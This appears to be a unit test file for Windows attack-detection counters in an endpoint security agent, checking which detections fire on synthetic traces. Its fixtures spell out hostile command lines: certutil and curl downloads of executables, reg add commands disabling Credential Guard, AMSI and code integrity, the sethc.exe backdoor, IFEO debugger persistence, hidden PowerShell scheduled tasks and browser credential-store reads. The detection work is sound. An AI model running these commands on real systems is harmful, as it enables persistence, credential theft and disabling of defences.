import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { b14Counters } from '../../../../src/devmode/agent/features_v3/win_detect_b14.ts';
import { b15Counters } from '../../../../src/devmode/agent/features_v3/win_detect_b15.ts';
import type { BehaviorTrace } from '../../../../src/devmode/agent/trace/index.ts';

const SYS = 'C:\\Windows\\System32\\';
const nonZero = (trace: BehaviorTrace) =>
  Object.fromEntries([...Object.entries(b14Counters(trace)), ...Object.entries(b15Counters(trace))].filter(([, v]) => v !== 0));

const TASK = 'schtasks /create /tn upd /tr powershell -w hidden -f c:\\users\\u\\a.ps1';
const schtasks = (cmdline: string) => ({ processes: [{ eid: 1, path: `${SYS}schtasks.exe`, cmdline }] });
const proc = (cmdline: string, extra: object = {}) => ({ processes: [{ eid: 1, cmdline, ...extra }] });
const written = (key: string, value: string, image = `${SYS}reg.exe`) => ({ registry: [{ key, value, image, op: 'write' }] });
const BLOCKLIST = 'hklm\\system\\currentcontrolset\\control\\ci\\config\\vulnerabledriverblocklistenable';
const CREDGUARD = 'reg add hklm\\system\\currentcontrolset\\control\\deviceguard\\ /v enablevirtualizationbasedsecurity /t reg_dword /d';
const DISCOVERY = ['whoami', 'ipconfig', 'net', 'net1', 'systeminfo', 'nltest'];
const discovery = (parent: string) => ({ processes: DISCOVERY.map((tool) => ({ eid: 1, path: `${SYS}${tool}.exe`, parent })) });
const opens = (n: number, reader: string, eid: number | string = 10) => ({
  files: ['lsass', 'winlogon', 'explorer'].slice(0, n).map((t) => ({ eid, image: reader, target_image: `${SYS}${t}.exe`, granted: '0x1FFFFF' })),
});
const cookieRead = (reader: string) => ({ files: [{ op: 'read', eid: 11, image: reader, path: 'c:\\users\\u\\appdata\\roaming\\chatapp\\cookies' }] });
const LOGIN_DATA = 'C:\\Users\\u\\AppData\\Local\\Google\\Chrome\\User Data\\Default\\Login Data';
const grab = (...readers: string[]) => ({ files: readers.flatMap((image) => [{ op: 'read', image, path: LOGIN_DATA }, { op: 'read', image, path: LOGIN_DATA }]) });

describe('blocks 14 and 15 count a trace', () => {
  const cases: [string, BehaviorTrace, Record<string, number>][] = [
    ['a scripty task run as SYSTEM', schtasks(`${TASK} /ru system`), { schtask_system_b14: 1 }],
    ['the same task without "/ru"', schtasks(TASK), { schtask_suspect_b14: 1 }],
    ['the same task named like an updater', schtasks(`${TASK.replace('/tn upd', '/tn googleupdatetaskmachine')} /ru system`), {}],
    ['a task action of a user-folder program in quotes', schtasks('schtasks /create /tn x /tr "c:\\users\\u\\x\\run.exe" /sc onlogon'), { schtask_suspect_b14: 1 }],
    ['a task action whose script host lies past its closing quote', schtasks('schtasks /create /tn x /tr "c:\\tools\\x.exe" /d powershell'), {}],
    ['a registered task running PowerShell', { processes: [{ eid: 4698, cmdline: 'task upd <Command>powershell.exe</Command>' }] }, { schtask_suspect_b14: 1 }],
    ['a start of tor.exe', proc('tor.exe', { path: 'C:\\x\\tor.exe' }), { tor_exec_b14: 2 }],
    ['a start of firefox from a Tor folder', proc('firefox.exe', { path: 'C:\\Users\\u\\Desktop\\Tor\\firefox.exe' }), { tor_exec_b14: 1 }],
    ['the blocklist switched off', written(BLOCKLIST, 'DWORD (0x00000000)'), { vuln_driver_blocklist_off_b14: 1 }],
    ['the blocklist switched on', written(BLOCKLIST, 'DWORD (0x00000001)'), {}],
    ['Credential Guard switched off with "/d 0"', { processes: [{ eid: 4688, cmdline: `${CREDGUARD} 0 /f` }] }, { credguard_disable_b14: 2 }],
    ['Credential Guard set with "/d 1"', { processes: [{ eid: 4688, cmdline: `${CREDGUARD} 1 /f` }] }, { credguard_disable_b14: 1 }],
    ['a gpLink change without an actor', { dirchg: [{ flags: ['gplink'] }] }, { gpo_dacl_risky_b14: 1 }],
    ['a gpLink change by an admin', { dirchg: [{ flags: ['gplink'], subj: 'admin' }, { flags: ['gplink'], subj: 'User' }] }, {}],
    ['a permission change with flags, and one without', { dirchg: [{ attr: 'nTSecurityDescriptor', flags: ['x'], subj: 'user' }, { attr: 'ntsecuritydescriptor', flags: [] }] }, { gpo_dacl_risky_b14: 1 }],
    ['six discovery tools under cmd.exe', discovery(`${SYS}cmd.exe`), { whoami_priv_b14: 0, discovery_burst_b15: 1 }],
    ['six discovery tools under explorer.exe', discovery('C:\\Windows\\explorer.exe'), {}],
    ['systeminfo and ipconfig staged in ProgramData', proc('cmd /c systeminfo & ipconfig /all > c:\\programdata\\s.txt'), { discovery_to_file_b15: 1 }],
    ['net user and net group staged in Temp (one command)', proc('net user & net group > %temp%\\a.txt'), {}],
    ['netstat and whoami appended to Temp', proc('netstat -ano & whoami >> "C:\\Windows\\Temp\\o.txt"'), { discovery_to_file_b15: 1 }],
    ['remote desktop allowed with "/d 0x1"', proc('reg add hklm\\system\\currentcontrolset\\control\\terminal server /v fdenytsconnections /t reg_dword /d 0x1'), { rdp_enable_tamper_b15: 1 }],
    ['remote desktop allowed by value, firewall and registry', {
      processes: [{ eid: 1, path: `${SYS}netsh.exe`, cmdline: 'netsh advfirewall firewall set rule group="remote desktop" new enable=Yes' }],
      registry: [{ key: 'HKLM\\System\\CurrentControlSet\\Control\\Terminal Server\\fDenyTSConnections', value: 'DWORD (0x00000000)', image: `${SYS}WindowsPowerShell\\v1.0\\powershell.exe` }],
    }, { rdp_enable_tamper_b15: 2 }],
    ['three full-access opens by the system notepad', opens(3, `${SYS}notepad.exe`), { injhost_full_access_b15: 1 }],
    ['two full-access opens by the system notepad', opens(2, `${SYS}notepad.exe`), {}],
    ['three full-access opens by a user-folder notepad', opens(3, 'c:\\users\\u\\notepad.exe'), {}],
    ['three opens whose event id is the text "10"', opens(3, `${SYS}notepad.exe`, '10'), {}],
    ['VBA warnings lowered by reg.exe', written('hkcu\\software\\microsoft\\office\\16.0\\word\\security\\vbawarnings', '1'), { office_macro_security_lowered_b15: 1 }],
    ['VBA warnings changed by winword.exe', written('hkcu\\software\\microsoft\\office\\16.0\\word\\security\\vbawarnings', '1', 'C:\\Program Files\\Microsoft Office\\WINWORD.EXE'), {}],
    ['the chat app reading its own cookies', cookieRead('c:\\users\\u\\appdata\\local\\chatapp\\app-1.2\\chatapp.exe'), { appself_cookie_reads_b15: 1 }],
    ['the chat app run from Downloads', cookieRead('c:\\users\\u\\downloads\\chatapp.exe'), {}],
    ['an installed program named after its folder', { files: [{ op: 'read', image: 'C:\\Program Files\\Microsoft Teams\\ms-teams.exe', path: 'C:\\Users\\u\\AppData\\Roaming\\Teams\\Cookies' }] }, { appself_cookie_reads_b15: 1 }],
    ['Login Data read twice by one user-folder program', grab('c:\\users\\u\\appdata\\roaming\\x\\grab.exe'), { browser_store_userpath_reader_b15: 1 }],
    ['Login Data read by two user-folder programs', grab('c:\\users\\u\\appdata\\roaming\\x\\grab.exe', 'C:\\Users\\Public\\g.exe'), { browser_store_userpath_reader_b15: 2 }],
    ['Login Data read by Chrome and by an installed program', grab('C:\\Users\\u\\AppData\\Local\\Google\\Chrome\\Application\\chrome.exe', 'C:\\Users\\u\\AppData\\Local\\Programs\\Opera\\x.exe'), {}],
    ['a curl download of a program into Temp', proc('curl.exe https://x.test/a -o C:\\Users\\u\\AppData\\Local\\Temp\\a.exe', { path: `${SYS}curl.exe` }), { lolbin_ingress_b15: 1 }],
    ['a curl download of a page', proc('curl.exe https://x.test/a -o C:\\Users\\u\\page.html', { path: `${SYS}curl.exe` }), {}],
    ['certutil fetching a URL', proc('certutil -urlcache -split -f http://x.test/a a.exe', { path: `${SYS}certutil.exe` }), { lolbin_ingress_b15: 1 }],
    ['a debugger set for an accessibility program', proc('reg add "HKLM\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options\\sethc.exe" /v Debugger /d cmd.exe'), { ifeo_persist_b15: 1 }],
    ['a debugger value written, and one of a developer tool', {
      registry: [
        { key: 'HKLM\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options\\utilman.exe\\Debugger', value: 'C:\\x\\a.exe' },
        { key: 'HKLM\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options\\x.exe\\Debugger', value: 'vsjitdebugger.exe', op: 'SetValue' },
        { key: 'HKLM\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options\\y.exe\\Debugger', value: 'C:\\x\\a.exe', op: 'delete' },
      ],
    }, { ifeo_persist_b15: 1 }],
    ['sethc replaced by copy', proc('cmd /c copy /y C:\\Windows\\System32\\cmd.exe C:\\Windows\\System32\\sethc.exe'), { accessibility_replace_b15: 1 }],
    ['AppInit and netsh helpers', { registry: [{ key: 'HKLM\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Windows\\AppInit_DLLs', value: 'C:\\x\\a.dll', image: 'x.exe' }, { key: 'HKLM\\SOFTWARE\\Microsoft\\NetSh\\helper', value: 'C:\\Users\\Public\\h.dll', image: 'x.exe' }, { key: 'HKLM\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Windows\\AppInit_DLLs', value: '""', image: 'x.exe' }] }, { appinit_netsh_persist_b15: 2 }],
    ['a service DLL pointed at a user folder', proc('reg add HKLM\\SYSTEM\\CurrentControlSet\\Services\\x\\Parameters\\ServiceDll /d C:\\Users\\Public\\x.dll'), { servicedll_hijack_b15: 1 }],
    ['a .NET profiler set with setx', proc('setx COR_PROFILER {x} & setx COR_ENABLE_PROFILING 1'), { cor_profiler_hijack_b15: 1 }],
    ['a service named svchost in a user folder, and the real one', { processes: [{ eid: 7045, cmdline: 'x "C:\\Users\\Public\\svchost.exe" -k' }, { eid: 4697, cmdline: 'C:\\Windows\\System32\\svchost.exe -k netsvcs' }] }, { service_masq_userpath_b15: 1 }],
    ['a shell from rundll32 and from explorer', { processes: [{ eid: 1, path: `${SYS}cmd.exe`, parent: `${SYS}rundll32.exe` }, { eid: 1, path: `${SYS}cmd.exe`, parent: 'C:\\Windows\\explorer.exe' }] }, { injhost_spawns_shell_b15: 1 }],
    ['tscon to another session', proc('tscon 2 /dest:console', { path: `${SYS}tscon.exe` }), { tscon_hijack_b15: 1 }],
    ['an Outlook VBA project written by another program', { files: [{ op: 'write', image: 'C:\\x\\x.exe', path: 'C:\\Users\\u\\AppData\\Roaming\\Microsoft\\Outlook\\VbaProject.OTM' }] }, { outlook_vba_persist_b15: 1 }],
    ['remote execution on the network, on disk and in pipes', { network: [{ port: 5985, image: 'powershell.exe' }], files: [{ path: 'C:\\Windows\\PSEXEC-HOST-1234.key' }], pipes: [{ pipe: '\\RemCom_communicaton' }] }, { winrm_ps_network_b14: 1, psexec_artefact_b14: 1, remcom_pipe_b14: 1 }],
    ['a logon script and the Startup folder', { processes: [{ eid: 1, cmdline: 'reg add HKCU\\Environment /v UserInitMprLogonScript /d x.bat' }], registry: [{ key: 'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\User Shell Folders\\Startup', op: 'write' }] }, { logon_script_persist_b14: 1, shell_folders_startup_b14: 1 }],
    ['a control-panel item loaded from Downloads', { processes: [{ eid: 7, path: `${SYS}control.exe`, loaded: 'C:\\Users\\u\\Downloads\\x.cpl' }] }, { dll_sideload_img_b14: 1 }],
    ['a stream read and run', { processes: [{ eid: 4104, cmdline: 'Get-Content x.txt -Stream s | iex' }], psclassic: [{ text: 'iex (gc x -raw -stream s)' }] }, { ads_ps_exec_b14: 2 }],
    ['AdFind renamed in Temp and SOAPHound', { processes: [{ eid: 1, path: 'C:\\Temp\\adfind.exe', cmdline: 'adfind -f x' }, { eid: 1, path: 'C:\\x\\soaphound.exe', cmdline: 'SOAPHound.exe --dnsdump' }] }, { adfind_exec_b14: 2, soaphound_exec_b14: 1 }],
    ['whoami /priv', proc('whoami /priv', { path: `${SYS}whoami.exe` }), { whoami_priv_b14: 1 }],
    ['code integrity, AMSI and safe boot switched off', { processes: [{ eid: 1, cmdline: 'reg add HKLM\\...\\HypervisorEnforcedCodeIntegrity /v Enabled /t REG_DWORD /d 0' }, { eid: 1, cmdline: 'reg add HKCU\\Software\\Microsoft\\Windows Script\\Settings /v AmsiEnable /d 0' }, { eid: 1, cmdline: 'reg add HKLM\\SYSTEM\\CurrentControlSet\\Control\\SafeBoot\\Minimal\\x /ve /d Service' }] }, { hvci_tamper_b14: 1, amsi_tamper_b14: 1, safeboot_reg_b14: 1 }],
    ['Ansible remoting is only noted', { processes: [{ eid: 1, cmdline: 'powershell -noprofile # ansible' }, { eid: 7, cmdline: 'wsmprovhost' }] }, { ansible_context_b14: 2 }],
  ];
  for (const [note, trace, want] of cases) test(`${note}: ${JSON.stringify(want)}`, () => assert.deepEqual(nonZero(trace), Object.fromEntries(Object.entries(want).filter(([, v]) => v !== 0))));
});
